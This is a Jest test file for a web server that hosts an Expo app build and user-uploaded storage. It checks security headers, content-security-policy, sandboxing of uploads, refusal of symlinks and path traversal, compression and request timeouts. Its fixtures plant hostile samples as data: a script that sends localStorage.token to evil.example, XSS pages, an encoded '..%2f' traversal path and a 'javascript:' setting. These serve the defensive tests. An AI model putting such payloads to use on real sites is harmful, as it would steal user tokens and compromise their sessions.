/** @jest-environment node */
import { mkdirSync, mkdtempSync, symlinkSync, writeFileSync } from 'node:fs';
import { connect, createServer } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { brotliDecompressSync, gunzipSync } from 'node:zlib';

import { listen, requestTimeouts } from './listen';
import { frameSources } from './policy';
import { makeServer } from './testing';
import { chooseEncoding } from './files';

/**
 * 24 bytes repeated 400 times, 9600 in all; the encoding tests decode the body and compare it with
 * this whole string.
 */
const script = 'console.log("the app");\n'.repeat(400);
/**
 * The 32 hex digits and the `_expo/static` folder make this match the server's pattern for hashed
 * build files, which gets it the long cache lifetime.
 */
const scriptPath = '/_expo/static/js/web/index-00ad7c6ba2e7a91dbc7b3a35a955c092.js';

function fixture() {
  const root = mkdtempSync(join(tmpdir(), 'web-'));
  const dist = join(root, 'dist');
  const storage = join(root, 'storage');
  const outside = join(root, 'outside');
  for (const dir of [join(dist, '_expo/static/js/web'), join(storage, 'covers'), outside]) {
    mkdirSync(dir, { recursive: true });
  }
  writeFileSync(
    join(dist, 'index.html'),
    `<!doctype html><title>app</title><script src="${scriptPath}" defer></script>`,
  );
  writeFileSync(join(dist, scriptPath), script);
  writeFileSync(join(dist, 'sw.js'), 'self.addEventListener("fetch", () => {});\n'.repeat(50));
  writeFileSync(join(dist, 'manifest.webmanifest'), JSON.stringify({ name: 'Tamsora Niveral' }));
  writeFileSync(join(storage, 'covers', 'page.html'), '<script>alert(document.domain)</script>');
  writeFileSync(
    join(storage, 'covers', 'logo.svg'),
    '<svg xmlns="http://www.w3.org/2000/svg"><script>1</script></svg>',
  );
  writeFileSync(join(storage, 'covers', 'cover.png'), 'png bytes');
  writeFileSync(join(storage, 'covers', 'clip.mp4'), 'mp4 bytes');
  writeFileSync(join(storage, 'covers', 'evil.js'), 'fetch("//evil.example/" + localStorage.token);');
  writeFileSync(join(storage, 'covers', 'evil.mjs'), 'export const token = localStorage.token;');
  writeFileSync(join(storage, 'covers', 'evil.wasm'), '\0asm');
  writeFileSync(join(storage, 'covers', 'notes.pdf'), '%PDF-1.4 bytes');
  writeFileSync(join(outside, 'secret.txt'), 'not for the web');
  symlinkSync(join(outside, 'secret.txt'), join(storage, 'covers', 'link.png'));
  symlinkSync(outside, join(storage, 'linked'));
  symlinkSync(join(outside, 'secret.txt'), join(dist, 'leak.js'));
  symlinkSync(outside, join(dist, 'assets'));
  const frames = frameSources({ youtubeDomain: 'youtube.com', youtubeShortDomain: 'youtu.be' });
  return makeServer({ distDir: dist, storageDir: storage, frames }).app;
}

describe('files from disk', () => {
  const app = fixture();

  // The slashes in the climbing path are encoded because URL parsing would resolve a plain `../`
  // before the server saw it. Decoded, the path leads from `covers` up two levels and into
  // `outside`.
  it.each([
    ['a symlinked file in storage', '/storage/covers/link.png'],
    ['a file under a symlinked storage folder', '/storage/linked/secret.txt'],
    ['a hidden or climbing path', '/storage/covers/..%2f..%2foutside%2fsecret.txt'],
  ])('refuses %s', async (_, path) => {
    const response = await app.request(path);
    expect(response.status).toBe(404);
    expect(await response.text()).not.toContain('not for the web');
  });

  // Unlike /storage, an address with no usable build file falls through to the single-page app, so
  // the body is checked here instead of a 404.
  it.each([
    ['a symlinked build file', '/leak.js'],
    ['a file under a symlinked build folder', '/assets/secret.txt'],
  ])('answers %s with the app page, not the file', async (_, path) => {
    const response = await app.request(path);
    expect(await response.text()).toContain('<title>app</title>');
  });
});

describe('hosting headers', () => {
  const app = fixture();

  it('sends the app page and the service worker for revalidation every time, with the app policy', async () => {
    for (const path of ['/', '/dashboard/deep/link', '/sw.js']) {
      const response = await app.request(path);
      expect(response.status).toBe(200);
      expect(response.headers.get('cache-control')).toBe('no-cache');
      expect(response.headers.get('x-content-type-options')).toBe('nosniff');
      const policy = response.headers.get('content-security-policy') ?? '';
      for (const directive of [
        'script-src http://localhost/_expo/static/js/ http://localhost/sw-update.js',
        "style-src 'self' 'unsafe-inline'",
        "img-src 'self' https: data: blob:",
        "media-src 'self' https: data: blob:",
        "connect-src 'self'",
        'worker-src http://localhost/sw.js blob:',
        "frame-src 'self' https://youtube.com https://www.youtube.com https://youtu.be https://www.youtu.be " +
          'https://www.youtube-nocookie.com',
        "object-src 'none'",
        "base-uri 'none'",
        "frame-ancestors 'self'",
      ]) {
        expect(policy.split('; ')).toContain(directive);
      }
    }
  });

  it('lets hashed build files be cached for good', async () => {
    const response = await app.request(scriptPath);
    expect(response.headers.get('cache-control')).toBe('public, max-age=31536000, immutable');
    expect(response.headers.get('content-type')).toBe('text/javascript; charset=utf-8');
  });

  // Each row gives the request header, the expected encoding and the matching decoder. Brotli wins
  // when both are accepted, and `q=0` rules it out although it is named. An absent header reads as
  // null, hence null for identity.
  it.each([
    ['br, gzip', 'br', (b: Buffer) => brotliDecompressSync(b)],
    ['gzip, deflate', 'gzip', (b: Buffer) => gunzipSync(b)],
    ['br;q=0, gzip', 'gzip', (b: Buffer) => gunzipSync(b)],
    ['identity', null, (b: Buffer) => b],
  ])('sends scripts to a client accepting "%s" as %s', async (accept, encoding, decode) => {
    const response = await app.request(scriptPath, { headers: { 'Accept-Encoding': accept } });
    expect(response.headers.get('content-encoding')).toBe(encoding);
    // Expected on the uncompressed reply too, since a shared cache needs it to keep the variants
    // apart.
    expect(response.headers.get('vary')).toBe('Accept-Encoding');
    const body = Buffer.from(await response.arrayBuffer());
    // The length must be that of the bytes sent, after compression, not that of the file on disk.
    expect(Number(response.headers.get('content-length'))).toBe(body.length);
    expect(decode(body).toString()).toBe(script);
  });

  it('answers a repeated request for an unchanged file with 304', async () => {
    const first = await app.request('/');
    const etag = first.headers.get('etag') ?? '';
    // Sends back the validator from the first reply. The page is served with `no-cache`, so
    // browsers ask every time, and a 304 spares them the body.
    const again = await app.request('/', { headers: { 'If-None-Match': etag } });
    expect(again.status).toBe(304);
  });

  it('sends the web manifest with its own type', async () => {
    const response = await app.request('/manifest.webmanifest');
    expect(response.headers.get('content-type')).toBe('application/manifest+json');
    expect(await response.json()).toEqual({ name: 'Tamsora Niveral' });
  });

  it.each([
    ['an HTML page', '/storage/covers/page.html', 'text/html; charset=utf-8', 'attachment'],
    ['an SVG picture', '/storage/covers/logo.svg', 'image/svg+xml; charset=utf-8', 'attachment'],
    ['a script', '/storage/covers/evil.js', 'text/plain; charset=utf-8', 'attachment'],
    ['a module', '/storage/covers/evil.mjs', 'text/plain; charset=utf-8', 'attachment'],
    ['WebAssembly', '/storage/covers/evil.wasm', 'text/plain; charset=utf-8', 'attachment'],
    ['a PNG picture', '/storage/covers/cover.png', 'image/png', null],
    ['a video', '/storage/covers/clip.mp4', 'video/mp4', null],
  ])('sends %s (%s) from storage sandboxed as %s, away from the app', async (_, path, type, disposition) => {
    const response = await app.request(path);
    expect(response.status).toBe(200);
    expect(response.headers.get('content-type')).toBe(type);
    expect(response.headers.get('content-security-policy')).toMatch(/^sandbox; default-src 'none'/);
    expect(response.headers.get('content-disposition')).toBe(disposition);
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
  });

  it("sends a PDF without the sandbox, which the browser's PDF viewer refuses to work in", async () => {
    const response = await app.request('/storage/covers/notes.pdf');
    expect(response.headers.get('content-type')).toBe('application/pdf');
    // Null also shows that the app's own policy stays off storage replies: its middleware is
    // registered after the storage routes, which answer without passing the request on.
    expect(response.headers.get('content-security-policy')).toBeNull();
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
  });

  it('adds the hash of an inline script in the app page to the script sources', async () => {
    const root = mkdtempSync(join(tmpdir(), 'inline-'));
    writeFileSync(join(root, 'index.html'), '<title>app</title><script>start()</script>');
    const response = await makeServer({ distDir: root }).app.request('/');
    // echo -n 'start()' | openssl dgst -sha256 -binary | base64
    expect(response.headers.get('content-security-policy')).toContain(
      "script-src http://localhost/_expo/static/js/ http://localhost/sw-update.js 'sha256-DIm7WJS6ZKDYe5qFLPy+h4JFI9Bol5QmYC57mt3Fb00='",
    );
  });

  it.each([
    ['a public list', 'GET', '/api/courses/public', {}, 200],
    ['a refused token', 'GET', '/api/dashboard-data', { Authorization: 'Bearer nope' }, 401],
    ['a body that is not JSON', 'POST', '/api/login', { 'Content-Type': 'application/json' }, 400],
    ['an unknown path', 'GET', '/api/no/such/path', {}, 404],
    ['the bare prefix', 'GET', '/api', {}, 404],
    [
      'a CORS preflight',
      'OPTIONS',
      '/api/login',
      { Origin: 'https://a.example', 'Access-Control-Request-Method': 'POST' },
      204,
    ],
  ])('marks API replies nosniff and never stored: %s', async (_, method, path, headers, status) => {
    const response = await app.request(path, { method, headers, body: method === 'POST' ? '{' : undefined });
    expect(response.status).toBe(status);
    expect(response.headers.get('cache-control')).toBe('no-store');
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
  });

  // Undefined means the file goes out uncompressed. A wildcard takes the server's first choice,
  // and names match in any letter case.
  it.each([
    [undefined, undefined],
    ['gzip;q=0', undefined],
    ['*', 'br'],
    ['GZIP', 'gzip'],
  ])('reads Accept-Encoding %s as %s', (header, encoding) => {
    expect(chooseEncoding(header)).toBe(encoding);
  });
});

describe('the app policy', () => {
  const youtube = { youtubeDomain: 'youtube.com', youtubeShortDomain: 'youtu.be' };
  const youtubeSources = [
    'https://youtube.com',
    'https://www.youtube.com',
    'https://youtu.be',
    'https://www.youtu.be',
    'https://www.youtube-nocookie.com',
  ];

  it.each([
    ['the defaults', youtube, ["'self'", ...youtubeSources]],
    [
      'a site root and a meeting server of their own',
      { ...youtube, siteRoot: 'https://niveral.example/', meetingOrigin: 'https://meet.example:8443/rooms' },
      ["'self'", 'https://niveral.example', 'https://meet.example:8443', ...youtubeSources],
    ],
    [
      'YouTube domains written as addresses',
      { youtubeDomain: 'https://www.youtube.com/', youtubeShortDomain: 'youtu.be/x' },
      ["'self'", ...youtubeSources],
    ],
    [
      'settings that name no https host',
      {
        youtubeDomain: 'https:',
        youtubeShortDomain: '*',
        siteRoot: 'http://niveral.example',
        meetingOrigin: 'javascript:alert(1)',
      },
      ["'self'", 'https://www.youtube-nocookie.com'],
    ],
  ])('frames only the trusted hosts with %s', (_, settings, sources) => {
    expect(frameSources(settings)).toEqual(sources);
  });

  it.each([
    [
      'http://127.0.0.1:8080/',
      'script-src http://127.0.0.1:8080/_expo/static/js/ http://127.0.0.1:8080/sw-update.js',
      'worker-src http://127.0.0.1:8080/sw.js blob:',
    ],
    [
      'https://niveral.example/tests',
      'script-src https://niveral.example/_expo/static/js/ https://niveral.example/sw-update.js',
      'worker-src https://niveral.example/sw.js blob:',
    ],
  ])('names the build scripts on the origin asked for, %s', async (url, scripts, workers) => {
    const response = await fixture().request(url);
    const directives = (response.headers.get('content-security-policy') ?? '').split('; ');
    expect(directives).toEqual(expect.arrayContaining([scripts, workers]));
  });
});

describe('listening', () => {
  it('gives a client 30 s for its headers and its whole request', async () => {
    expect(requestTimeouts).toMatchObject({ headersMs: 30_000, requestMs: 30_000 });
    const { server } = await listen(() => new Response('hi'), 0, '127.0.0.1');
    try {
      expect(server).toMatchObject({ headersTimeout: 30_000, requestTimeout: 30_000 });
    } finally {
      server.close();
    }
  });

  it('lets go of a client that sends half a body and waits', async () => {
    const timeouts = { headersMs: 300, requestMs: 300, checkEveryMs: 50 };
    const echo = async (request: Request) => new Response(await request.text());
    const { server, port } = await listen(echo, 0, '127.0.0.1', timeouts);
    try {
      const started = Date.now();
      const answer = await new Promise<string>((resolve) => {
        const socket = connect(port, '127.0.0.1', () => {
          socket.write('POST /api/login HTTP/1.1\r\nHost: x\r\nContent-Length: 100\r\n\r\n{"identifier":');
        });
        let received = '';
        socket.on('data', (chunk) => (received += chunk.toString()));
        socket.on('close', () => resolve(received));
      });
      expect(answer).toMatch(/^HTTP\/1\.1 408/);
      expect(Date.now() - started).toBeLessThan(3_000);
    } finally {
      server.close();
    }
  });

  it('says in one sentence that the port is taken', async () => {
    const busy = createServer();
    // Port 0 lets the system pick a free port. `busy` stays open during the attempt, so the port
    // is certainly taken and the test needs no fixed number.
    await new Promise<void>((resolve) => busy.listen(0, '127.0.0.1', resolve));
    const port = (busy.address() as { port: number }).port;
    try {
      await expect(listen(() => new Response('hi'), port, '127.0.0.1')).rejects.toThrow(
        `Port ${port} is in use; set PORT to another port.`,
      );
    } finally {
      // Closed even when the expectation fails; an open server would keep the test process alive.
      busy.close();
    }
  });

  it('listens on the HOST it is given', async () => {
    // The port asked for is 0, so the returned one must be the port the system assigned, which the
    // server's own address confirms.
    const { server, port } = await listen(() => new Response('hi'), 0, '127.0.0.1');
    try {
      expect(server.address()).toMatchObject({ address: '127.0.0.1', port });
    } finally {
      server.close();
    }
  });
});
